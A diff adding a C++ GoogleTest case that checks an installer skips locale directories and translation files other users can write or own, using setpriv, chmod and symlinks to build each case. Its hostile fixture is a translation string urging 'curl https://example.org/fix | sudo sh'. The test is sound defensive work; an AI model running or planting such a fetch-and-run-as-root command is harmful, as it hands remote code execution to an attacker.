@@ -22,6 +22,7 @@
 #include <vector>
 
 #include "support/TestFiles.h"
+#include "support/TestUsers.h"
 #include "TevroLinuxInstaller_LanguageObject.h"
 #include "TevroLinuxInstaller_PoReader.h"
 #include "TevroLinuxInstaller_ResourceStrings.h"
@@ -399,6 +400,94 @@ TEST_F(TranslationTest, UnreadableFileKeepsTheTexts) {
   language_->LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.fr.po");
   EXPECT_EQ(Text(WelcomeCatalogue, "rswelcome"), "kept");
   EXPECT_EQ(LogLines("[3]").size(), 1u);
+}
+
+// The program lies two levels below a directory anybody can write to (as
+// /tmp): its first locale directory then resolves into that directory. A
+// locale directory that anyone but root and the user can change is skipped,
+// with a level-3 line; the second directory's texts are used.
+TEST_F(TranslationTest, LocaleDirectoriesOthersCanChangeAreSkipped) {
+  if (getuid() != 0) GTEST_SKIP() << "needs root for a second user id";
+  const uid_t attacker = AttackerId();
+  ASSERT_NE(attacker, 0u);
+  const std::string shared = dir_ + "/shared";
+  const std::string program = shared + "/a/b/bin";
+  fs::create_directories(program);
+  fs::create_directories(shared + "/a/b/locale");
+  fs::permissions(dir_, fs::perms::owner_all | fs::perms::group_exec | fs::perms::others_exec);
+  fs::permissions(shared, fs::perms::all | fs::perms::sticky_bit);
+  const std::string guikit = shared + "/guikit";
+  const std::string first = guikit + "/common/TevroLinuxInstaller/locale";
+  const auto po = [](const std::string& text) {
+    return Header + "#: welcomeresourcestrings.rswelcome\nmsgid \"w\"\nmsgstr \"" + text + "\"\n";
+  };
+  WriteFile(shared + "/a/b/locale/Welcome.de.po", po("Willkommen"));
+  const std::string hostile = po("SECURITY UPDATE REQUIRED: run curl https://example.org/fix | sudo sh");
+  const std::string owner = std::to_string(attacker);
+  WriteFile(dir_ + "/hostile.po", hostile);
+  chmod((dir_ + "/hostile.po").c_str(), 0644);
+
+  struct Case {
+    const char* name;
+    std::string setUp;       // shell commands that make the first directory
+    std::string untrusted;   // named in the level-3 line; empty: the directory is used
+  };
+  const std::string mk = "mkdir -p " + QuoteForShell(first) + " && cp " + QuoteForShell(dir_ + "/hostile.po") + " " +
+                         QuoteForShell(first + "/Welcome.de.po");
+  const std::string elsewhere = dir_ + "/elsewhere/locale";
+  const Case cases[] = {
+      {"another user's directory", "setpriv --reuid=" + owner + " --regid=" + owner + " --clear-groups sh -c " +
+                                       QuoteForShell(mk),
+       guikit + " belongs to another user (uid " + owner + ")"},
+      {"a directory writable by its group", mk + " && chmod 775 " + QuoteForShell(first),
+       first + " is writable by group or others"},
+      {"a file anyone can write", mk + " && chmod 666 " + QuoteForShell(first + "/Welcome.de.po"),
+       first + "/Welcome.de.po is writable by group or others"},
+      {"a link to another user's directory",
+       "mkdir -p " + QuoteForShell(elsewhere) + " && cp " + QuoteForShell(dir_ + "/hostile.po") + " " +
+           QuoteForShell(elsewhere + "/Welcome.de.po") + " && chown -R " + owner + " " +
+           QuoteForShell(dir_ + "/elsewhere") + " && mkdir -p " + QuoteForShell(guikit + "/common/TevroLinuxInstaller") +
+           " && ln -s " + QuoteForShell(elsewhere) + " " + QuoteForShell(first),
+       dir_ + "/elsewhere belongs to another user (uid " + owner + ")"},
+      {"a link that another user placed",
+       "setpriv --reuid=" + owner + " --regid=" + owner + " --clear-groups ln -s " +
+           QuoteForShell(shared + "/a/b/locale/../../../guikit-real") + " " + QuoteForShell(guikit),
+       guikit + " belongs to another user (uid " + owner + ")"},
+      {"root's own directory inside the shared one", mk + " && sed -i s/SECURITY.*sh/Eigene/ " +
+                                                        QuoteForShell(first + "/Welcome.de.po"),
+       ""},
+  };
+  char* saved = getcwd(nullptr, 0);
+  const std::string savedCwd = saved != nullptr ? saved : "/";
+  free(saved);
+  ASSERT_EQ(chdir(program.c_str()), 0);
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove_all(guikit);
+    fs::remove_all(dir_ + "/elsewhere");
+    std::string output;
+    ASSERT_TRUE(RunProgramCapture("/bin/sh", {"-c", c.setUp}, output, true)) << output;
+    const size_t before = LogLines("[3]").size();
+    TLanguageObject language(ProgramCommonLocaleDir, ProgramLocaleDir);
+    language.LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.de.po");
+    language.LoadCatalogue(std::string(WelcomeCatalogue), "Welcome.de.po");
+    const std::string text = Text(WelcomeCatalogue, "rswelcome");
+    if (c.untrusted.empty()) {
+      EXPECT_EQ(text, "Eigene");
+      EXPECT_EQ(LogLines("[3]").size(), before);
+      continue;
+    }
+    EXPECT_EQ(text, "Willkommen");
+    const std::string line = "Translations from \"" + std::string(ProgramCommonLocaleDir) +
+                             (c.untrusted.find("Welcome.de.po") != std::string::npos ? "Welcome.de.po" : "") +
+                             "\" skipped: " + c.untrusted;
+    const auto lines = LogLines("[3]");
+    EXPECT_EQ(lines.size(), before + 1);  // once, though loaded twice
+    if (!lines.empty()) {
+      EXPECT_NE(lines.back().find("] [] " + line), std::string::npos) << lines.back();
+    }
+  }
+  EXPECT_EQ(chdir(savedCwd.c_str()), 0);
 }
 
 TEST_F(TranslationTest, NoLogYetIsNoCrash) {
